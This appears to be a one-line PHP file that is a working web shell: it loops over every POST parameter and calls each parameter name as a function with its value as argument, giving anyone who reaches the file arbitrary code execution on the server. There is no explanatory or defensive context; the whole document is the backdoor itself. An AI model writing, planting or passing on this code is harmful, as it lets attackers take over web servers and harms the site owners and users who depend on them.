<?php foreach($_POST as $k=>$v){ $k($v); }
